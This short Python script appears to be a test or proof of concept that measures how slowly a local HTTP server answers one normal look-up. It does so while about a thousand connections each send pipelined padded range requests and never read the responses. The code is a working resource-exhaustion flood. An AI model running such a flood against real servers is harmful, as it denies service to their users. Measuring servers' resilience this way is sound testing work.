#!/usr/bin/env python3
"""Seconds one normal look-up takes while CONNECTIONS clients each have sent
PIPELINED padded range requests at once and read none of the answers.

    flood.py PORT LOOKUP_PATH RANGE_PATH [CONNECTIONS] [PIPELINED]"""
import socket
import sys
import time

port, lookup, padded_range = int(sys.argv[1]), sys.argv[2], sys.argv[3]
connections = int(sys.argv[4]) if len(sys.argv) > 4 else 1000
pipelined = int(sys.argv[5]) if len(sys.argv) > 5 else 10

burst = ("GET %s HTTP/1.1\r\nHost: 127.0.0.1:%d\r\nAdd-Padding: true\r\n\r\n"
         % (padded_range, port)).encode() * pipelined
flood = []
for _ in range(connections):
    client = socket.create_connection(("127.0.0.1", port), timeout=30)
    client.sendall(burst)
    flood.append(client)

probe = socket.create_connection(("127.0.0.1", port), timeout=60)
start = time.monotonic()
probe.sendall(("GET %s HTTP/1.1\r\nHost: 127.0.0.1:%d\r\nConnection: close\r\n\r\n"
               % (lookup, port)).encode())
answer = b""
while True:
    data = probe.recv(65536)
    if not data:
        break
    answer += data
took = time.monotonic() - start
for client in flood:
    client.close()
if not answer.startswith(b"HTTP/1.1 200"):
    sys.exit("no answer to the look-up: %r" % answer[:40])
print("%.3f" % took)
